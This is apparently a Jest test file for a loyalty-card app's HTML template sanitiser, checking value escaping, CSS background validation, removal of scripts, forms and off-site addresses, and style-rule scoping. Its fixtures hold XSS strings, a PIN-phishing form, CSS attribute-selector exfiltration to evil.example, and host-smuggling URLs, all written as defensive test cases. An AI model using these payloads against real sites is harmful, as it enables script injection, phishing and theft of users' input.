// The server templates: the first-occurrence fill with escaped values, the background value and its sound
// form, the sanitised insertion into a placeholder, and the rewards' render hooks.
import { loadAppFoundation, type Bag } from "../_appEnv";
import { captureConsole } from "../../env";

let t: typeof import("app/common/serverTemplates");
let util: Bag;

beforeAll(async () => {
  const a = await loadAppFoundation();
  await import("runtime.encoder");
  await import("runtime.sanitizer");
  util = new a.Utilities.default();
  a.w.util = util;
  t = await import("app/common/serverTemplates");
});

const BOM = "\ufeff";
const encode = (html: string) => util.encode(html);

describe("filling a template", () => {
  test.each([
    ["a marker twice: the first filled", "<p>{cardName}|{cardName}</p>", [["{cardName}", "Lindwell"]], "<p>Lindwell|{cardName}</p>"],
    ["markup in a value shows literally", "<b>{cardHolderName}</b>", [["{cardHolderName}", "<b>x</b>"]], "<b>&lt;b&gt;x&lt;/b&gt;</b>"],
    ["quotes and ampersands escaped", "<i title='{cardName}'>", [["{cardName}", `A&B "C" 'D'`]], "<i title='A&amp;B &quot;C&quot; &#39;D&#39;'>"],
    ["the small-s membership marker stays", "{membershipId}/{memberShipId}", [["{memberShipId}", 500020168]], "{membershipId}/500020168"],
    ["an absent expiry date leaves nothing", "[{expDate}]", [["{expDate}", undefined]], "[]"],
    ["a null reward detail leaves nothing", "[{rewardDetail}]", [["{rewardDetail}", null]], "[]"],
    ["a time in milliseconds shows its digits", "{validFrom}", [["{validFrom}", 1700000000000]], "1700000000000"],
    ["a later pair fills the second occurrence", "{expDate} {expDate}", [["{expDate}", "1/2/2030"], ["{expDate}", "3/4/2031"]], "1/2/2030 3/4/2031"],
    ["a dollar sign in a value is written as it is", "{cardName}", [["{cardName}", "$& $1"]], "$&amp; $1"],
    ["a missing marker is skipped", "<p>x</p>", [["{cardId}", "7"]], "<p>x</p>"],
  ])("%s", (_name, html, pairs, expected) => {
    expect(t.fillServerTemplate(encode(html as string), pairs as [string, unknown][])).toBe(expected);
  });

  test("a template that begins with a byte order mark shows no stray character once inserted", () => {
    const filled = t.fillServerTemplate(encode(BOM + "<p>{cardId}</p>"), [["{cardId}", "42"]]);
    const place = document.createElement("div");
    t.insertServerTemplate(place, filled);
    expect(place.textContent).toBe("42");
    expect(place.innerHTML).toBe("<p>42</p>");
  });
});

describe("the background value of a payment template", () => {
  test.each([
    ["a data address followed by ;", "<style>.c{background-image: url(data:image/png;base64,AAA);}</style>", "url(data:image/png;base64,AAA)"],
    ["no blank after the colon", "<style>.c{background-image:url(x);}</style>", ""],
    ["no declaration", "<style>.c{color:red}</style>", ""],
  ])("%s", (_name, html, expected) => {
    expect(t.extractBackgroundImage(encode(html))).toBe(expected);
  });

  test.each([
    ["url(data:image/png;base64,AAA=)", true],
    ["url('data:image/jpeg;base64,AAA')", true],
    ['url("https://cdn.example/bg.png")', true],
    ["url(https://cdn.example/bg.png)", true],
    ["url(app/resources/img/bg.png)", true],
    ["url('/app/img/bg.png')", true],
    ["url(javascript:alert(1))", false],
    ["url(javascript:x)", false],
    ["expression(alert(1))", false],
    ["url(x) expression(1)", false],
    ["url(http://cdn.example/bg.png)", false],
    ["url(//cdn.example/bg.png)", false],
    ["url(data:text/html;base64,AAA)", false],
    ["url(data:image/png,AAA)", false],
    ["url('a'b.png')", false],
    ["url(a(b).png)", false],
    ["url(a\\62.png)", false],
    ["url(a b.png)", false],
    ["url('x.png\")", false],
  ])("%s kept: %s", (value, kept) => {
    expect(t.isSafeBackgroundValue(value)).toBe(kept);
    // the same through the extraction, as a template writes it
    expect(t.extractBackgroundImage(encode(".c{background-image: " + value + ";}"))).toBe(kept ? value : "");
  });
});

describe("inserting a template", () => {
  const inserted = (markup: string) => {
    const place = document.createElement("div");
    place.innerHTML = "<span>before</span>";
    t.insertServerTemplate(place, markup);
    return place;
  };

  test("scripts, handlers and javascript links go; style elements and data pictures stay", () => {
    const place = inserted('<div class="card" onclick="steal()"><script>steal()</script><img src="data:image/png;base64,AAA"><a href="javascript:steal()">x</a><a href="https://retail.example/">y</a></div>');
    expect(place.querySelector("script")).toBeNull();
    expect(place.querySelector(".card")!.getAttribute("onclick")).toBeNull();
    expect(place.querySelector("img")!.getAttribute("src")).toBe("data:image/png;base64,AAA");
    const links = place.querySelectorAll("a");
    expect(links[0].hasAttribute("href")).toBe(false);
    expect(links[1].getAttribute("href")).toBe("https://retail.example/");
    // appended after what the placeholder held
    expect(place.firstElementChild!.textContent).toBe("before");
  });

  test.each([
    ["opening with the style element", "<style>.card{color:red}</style><div class=\"card\">c</div>"],
    ["opening with a byte order mark and the style element", BOM + "<style>.card{color:red}</style><div class=\"card\">c</div>"],
  ])("the template's style element stays when %s", (_name, markup) => {
    const place = inserted(markup);
    // its rule kept, under the placeholder's box
    expect(place.querySelector("style")!.textContent).toBe(':where([data-template-box="' + place.getAttribute("data-template-box") + '"]) .card{color:red}');
    expect(place.querySelector(".card")!.textContent).toBe("c");
    expect(place.textContent).not.toContain(BOM);
  });

  test("addresses of other schemes are dropped, those of the app kept", () => {
    expect(t.templateUriRewriter("http://h/x.png")).toBeUndefined();
    expect(t.templateUriRewriter("ftp://h/x.png")).toBeUndefined();
    expect(t.templateUriRewriter("//h/x.png")).toBeUndefined();
    expect(t.templateUriRewriter("app/img/x.png")).toBe("app/img/x.png");
    expect(t.templateUriRewriter("data:image/gif;base64,R0")).toBe("data:image/gif;base64,R0");
  });

  test.each([
    ["slash backslash", "/\\evil.example/p"],
    ["two backslashes", "\\\\evil.example/p"],
    ["a tab between the slashes", "/\t/evil.example/p"],
    ["a line break before them", "\n//evil.example/p"],
    ["a blank before them", " //evil.example/p"],
    ["backslash slash", "\\/evil.example/p"],
  ])("an address the browser reads as another host (%s) gives no link or picture", (_name, address) => {
    const place = inserted('<a href="' + address + '">l</a><img src="' + address + '">');
    expect([place.querySelector("a")!.hasAttribute("href"), place.querySelector("img")!.hasAttribute("src")]).toEqual([false, false]);
  });
});

describe("a template is a card face, not a page", () => {
  const inserted = (markup: string) => {
    const place = document.createElement("div");
    t.insertServerTemplate(place, markup);
    return place;
  };
  const box = (place: Element) => ':where([data-template-box="' + place.getAttribute("data-template-box") + '"])';

  test("forms, their controls and the attributes that send or open elsewhere go; the text around them stays", () => {
    const place = inserted(
      '<form action="https://phish.example/collect" method="get"><p>Your session has expired. Confirm your PIN</p>' +
        '<input type="password" name="pin"><select name="s"><option>1</option></select><textarea name="t"></textarea>' +
        '<button formaction="https://phish.example/b">OK</button></form>' +
        '<a href="https://retail.example/" target="_top">t</a><div form="f" formaction="https://phish.example/x">d</div>',
    );
    expect(place.querySelectorAll("form, input, button, select, textarea, option").length).toBe(0);
    expect(place.querySelectorAll("[target], [formaction], [form], [action]").length).toBe(0);
    expect(place.querySelector("p")!.textContent).toBe("Your session has expired. Confirm your PIN");
    expect(place.querySelector("a")!.getAttribute("href")).toBe("https://retail.example/");
  });

  test.each([
    ["fixed", "position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647", "top:0;left:0;width:100%;height:100%;z-index:2147483647"],
    ["sticky, escaped", "color:red;position:st\\69 cky", "color:red"],
    ["a picture of another host", "background:url(http://evil.example/a.png);color:red", "color:red"],
    ["an https picture", "background:url(https://cdn.example/a.png)", ""],
    ["a picture of the app and relative", "position:relative;background:url(app/a.png)", "position:relative;background:url(app/a.png)"],
  ])("a style attribute keeps only what stays in the box and asks no other host (%s)", (_name, style, kept) => {
    const place = inserted('<div class="c" style="' + style + '">x</div>');
    expect(place.querySelector(".c")!.getAttribute("style") || "").toBe(kept);
  });

  test.each([
    ["a rule of the app's own bar", ".zovMBar{display:none !important}", (b: string) => b + " .zovMBar{display:none !important}"],
    ["each selector of a list, with brackets and strings", '.a, .b:is(.c, .d), .e[title="x,y"]{color:red}', (b: string) => b + " .a, " + b + " .b:is(.c, .d), " + b + ' .e[title="x,y"]{color:red}'],
    ["media rules kept with their rules scoped", "@media (min-width: 10px){body .x{color:red}}", (b: string) => "@media (min-width: 10px){" + b + " body .x{color:red}}"],
    ["fixed and sticky positions go, the rest of the rule stays", ".a{position:fixed;z-index:2147483647}.b{position:sticky}.c{position:absolute;top:0}", (b: string) => b + " .a{z-index:2147483647}\n" + b + " .c{position:absolute;top:0}"],
    ["imports, font faces and key frames go", "@import url(https://evil.example/a.css);@font-face{font-family:x;src:url(http://evil.example/f.woff)}@keyframes k{from{color:red}}.a{color:red}", (b: string) => b + " .a{color:red}"],
    ["addresses: data pictures and the app's own stay, other hosts go", '.a{background:url("data:image/png;base64,AAA")}.b{background:url(app/x.png)}.c{background:url(http://evil.example/x)}.d{background:url(https://evil.example/x)}.e{background:url(/\\\\evil.example/x)}.g{background:url("\\\\\\\\evil.example/x")}.f{background:u\\72l(//evil.example/x)}', (b: string) => b + ' .a{background:url("data:image/png;base64,AAA")}\n' + b + " .b{background:url(app/x.png)}"],
    ["attribute tests that read a typed value ask nobody", 'input[value^="5"]{background:url(https://evil.example/first-5)}', () => ""],
    ["values taken from elsewhere go", ".a{--u:url(http://evil.example/x);background:var(--u)}.b{background:image-set(\"http://evil.example/x\" 1x)}", () => ""],
    ["a string that hides a comment does not hide its address", '.a{content:"/*" url(http://evil.example/x) "*/"}', () => ""],
    ["a brace inside an address does not end the rule", ".a{background:url(x{y)}.zovMBar{display:none}", (b: string) => b + " .a{background:url(x{y)}\n" + b + " .zovMBar{display:none}"],
    ["a rule that cannot be read whole takes the element with it", ".a{color:red}}.zovMBar{display:none}", () => null],
  ])("a style element's rules reach only the template's box (%s)", (_name, css, expected) => {
    const place = inserted("<style>" + css + '</style><div class="a">x</div>');
    const style = place.querySelector("style");
    const want = expected(box(place));
    expect(style ? style.textContent : null).toBe(want === "" ? "" : want);
  });

  test("a style element whose every rule goes leaves no rule behind", () => {
    const place = inserted("<style>@import 'https://evil.example/a.css';</style><p>x</p>");
    expect(place.querySelector("style") ? place.querySelector("style")!.textContent : "").toBe("");
  });
});

describe("the rewards' render hooks", () => {
  afterEach(() => t.rewardRenderHooks.clear());

  test("two rewards with the same code each run the hook entered last", () => {
    const calls: string[] = [];
    t.rewardRenderHooks.enter("CASHBACK", () => calls.push("first"));
    t.rewardRenderHooks.runAfterInsert("CASHBACK");
    t.rewardRenderHooks.enter("CASHBACK", () => calls.push("second"));
    t.rewardRenderHooks.runAfterInsert("CASHBACK");
    expect(calls).toEqual(["first", "second"]);
    expect(t.rewardRenderHooks.lookUp("cashback")).toBeUndefined();
  });

  test("a throwing hook does not stop the next reward, and a missing hook is passed over", () => {
    captureConsole();
    const calls: string[] = [];
    t.rewardRenderHooks.enter("A", () => {
      throw new Error("broken");
    });
    t.rewardRenderHooks.enter("B", () => calls.push("B"));
    for (const code of ["A", "NONE", null, "B"]) t.rewardRenderHooks.runAfterInsert(code);
    expect(calls).toEqual(["B"]);
  });

  test("a template's script cannot enter a hook", () => {
    const place = document.createElement("div");
    t.insertServerTemplate(place, '<script>window.rewardHookEntered = true</script><p>r</p>');
    expect((window as Bag).rewardHookEntered).toBeUndefined();
    expect(t.rewardRenderHooks.lookUp("R")).toBeUndefined();
  });
});
